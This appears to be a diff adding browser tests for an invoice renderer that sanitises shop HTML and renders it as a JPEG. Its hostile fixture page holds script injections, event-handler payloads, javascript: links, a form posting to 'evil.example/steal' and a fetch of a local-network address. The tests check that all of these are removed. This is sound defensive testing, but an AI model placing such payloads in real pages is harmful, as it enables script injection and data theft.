@@ -1,0 +1,140 @@
+import { describe, expect, it, vi } from 'vitest';
+import { BLANK_IMAGE, preparePage, renderInvoiceImage, type ResourceFetcher } from './invoice_renderer';
+
+const PAGE = 'https://shop.example.qa/invoice/tok-123';
+const PIXEL_PNG = Uint8Array.from(
+  atob('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='),
+  (c) => c.charCodeAt(0),
+);
+const text = (body: string) => new TextEncoder().encode(body);
+
+function shopFetcher(files: Record<string, { type: string; body: Uint8Array }>) {
+  return vi.fn<ResourceFetcher>(async (url) => {
+    const file = files[url];
+    return file === undefined
+      ? { status: 404, contentType: 'text/plain', body: text('') }
+      : { status: 200, contentType: file.type, body: file.body };
+  });
+}
+
+const HOSTILE = `<!DOCTYPE html><html><head>
+<meta http-equiv="refresh" content="0; url=https://evil.example/">
+<base href="https://evil.example/">
+<script>parent.hostileRan = true; fetch('https://shop.example.qa/canary')</script>
+<link rel="prefetch" href="https://shop.example.qa/canary?prefetch">
+<link rel="stylesheet" href="/style.css">
+</head><body onload="parent.hostileRan = true">
+<h1 style="background: url('/logo.png')">Invoice 1001</h1>
+<img src="/logo.png" srcset="https://evil.example/a.png 2x">
+<img src="https://evil.example/pixel.png" onerror="parent.hostileRan = true">
+<img src="http://192.168.1.1/router.png">
+<a href="javascript:parent.hostileRan = true">pay</a>
+<form action="https://evil.example/steal" method="post"><input name="x"><button formaction="https://evil.example/2">Go</button></form>
+<iframe src="https://shop.example.qa/canary?frame"></iframe>
+<object data="https://evil.example/o"></object>
+<svg><image href="/logo.png"></image><script>parent.hostileRan = true</script></svg>
+</body></html>`;
+
+const FILES = {
+  'https://shop.example.qa/logo.png': { type: 'image/png', body: PIXEL_PNG },
+  'https://shop.example.qa/style.css': {
+    type: 'text/css',
+    body: text('@import "/more.css"; body { background-image: url(logo.png); }'),
+  },
+  'https://shop.example.qa/more.css': { type: 'text/css', body: text('h1 { color: rgb(1, 2, 3); }') },
+};
+
+describe('preparePage', () => {
+  it('leaves nothing that runs, navigates, submits or fetches (fault: the shop page acts in the app)', async () => {
+    const fetcher = shopFetcher(FILES);
+    const { html } = await preparePage(HOSTILE, PAGE, fetcher);
+    const doc = new DOMParser().parseFromString(html, 'text/html');
+    expect(doc.querySelectorAll('script, meta, base, iframe, object, link')).toHaveLength(0);
+    for (const element of doc.querySelectorAll('*')) {
+      for (const { name, value } of element.attributes) {
+        expect(name).not.toMatch(/^on|^srcset$|^action$|^formaction$/);
+        expect(value).not.toMatch(/javascript:|evil\.example|192\.168/);
+        if (['src', 'href'].includes(name)) expect(value).toMatch(/^data:/);
+      }
+    }
+    expect(html).not.toContain('canary');
+  });
+
+  it('fetches only the invoice host, inlines images, style sheets and imports (fault: fetches from the local network)', async () => {
+    const fetcher = shopFetcher(FILES);
+    const { html, inlined } = await preparePage(HOSTILE, PAGE, fetcher);
+    expect(fetcher.mock.calls.map(([url]) => url).sort()).toEqual([
+      'https://shop.example.qa/logo.png',
+      'https://shop.example.qa/more.css',
+      'https://shop.example.qa/style.css',
+    ]);
+    const doc = new DOMParser().parseFromString(html, 'text/html');
+    const images = [...doc.querySelectorAll('img')].map((image) => image.getAttribute('src'));
+    expect(images[0]).toMatch(/^data:image\/png;base64,/);
+    expect(images.slice(1)).toEqual([BLANK_IMAGE, BLANK_IMAGE]);
+    expect(html).toContain('rgb(1, 2, 3)');
+    expect(html).not.toContain('@import');
+    expect(inlined.get('https://shop.example.qa/logo.png')).toBe(images[0]);
+  });
+
+  it.each([
+    ['a page beyond the cap', { pageChars: 100 }, 'The invoice page is larger than 100 characters'],
+    ['too many resources', { resources: 2 }, 'The invoice names more than 2 resources'],
+    ['a resource beyond the cap', { resourceBytes: 10 }, 'A resource of the invoice is larger than 10 bytes'],
+  ])('refuses %s with a clear failure', async (_title, limits, message) => {
+    await expect(preparePage(HOSTILE, PAGE, shopFetcher(FILES), limits)).rejects.toThrow(message);
+  });
+});
+
+describe('renderInvoiceImage', () => {
+  it('makes a 1000-pixel JPEG of a hostile page without running it or changing the app page', async () => {
+    const win = window as unknown as { hostileRan?: boolean };
+    const before = document.body.innerHTML;
+    const bytes = await renderInvoiceImage(HOSTILE, {
+      pageUrl: PAGE,
+      width: 1000,
+      settleMs: 300,
+      fetchResource: shopFetcher(FILES),
+    });
+    expect([...bytes.subarray(0, 3)]).toEqual([0xff, 0xd8, 0xff]);
+    const bitmap = await createImageBitmap(new Blob([bytes as BlobPart], { type: 'image/jpeg' }));
+    expect(bitmap.width).toBe(1000);
+    expect(bitmap.height).toBeGreaterThan(100);
+    expect(win.hostileRan).toBeUndefined();
+    expect(document.body.innerHTML).toBe(before);
+    expect(performance.getEntriesByType('resource').map((entry) => entry.name)).not.toContainEqual(
+      expect.stringMatching(/canary|evil\.example|192\.168/),
+    );
+  });
+});
+
+// Last in this file: a policy added to a page cannot be taken away again.
+describe('renderInvoiceImage under the app build Content-Security-Policy', () => {
+  it('still makes the image (fault: the renderer relies on inline scripts or outside fetches)', async () => {
+    const violations: string[] = [];
+    // Parsing the page reports its <base> against base-uri 'none' (blocked, and removed next);
+    // anything else would be a fetch or a script the policy had to stop.
+    document.addEventListener('securitypolicyviolation', (event) =>
+      event.violatedDirective === 'base-uri'
+        ? undefined
+        : violations.push(
+            `${event.violatedDirective} ${event.blockedURI} ${event.sourceFile}:${event.lineNumber} ${event.sample}`,
+          ),
+    );
+    const policy = document.createElement('meta');
+    policy.httpEquiv = 'Content-Security-Policy';
+    policy.content =
+      "default-src 'self'; img-src 'self' data: blob:; style-src 'self' 'unsafe-inline'; connect-src 'self'; " +
+      "object-src 'none'; base-uri 'none'; form-action 'none'";
+    document.head.append(policy);
+    const bytes = await renderInvoiceImage(HOSTILE, {
+      pageUrl: PAGE,
+      width: 1000,
+      settleMs: 300,
+      fetchResource: shopFetcher(FILES),
+    });
+    const bitmap = await createImageBitmap(new Blob([bytes as BlobPart], { type: 'image/jpeg' }));
+    expect(bitmap.width).toBe(1000);
+    expect(violations).toEqual([]);
+  });
+});
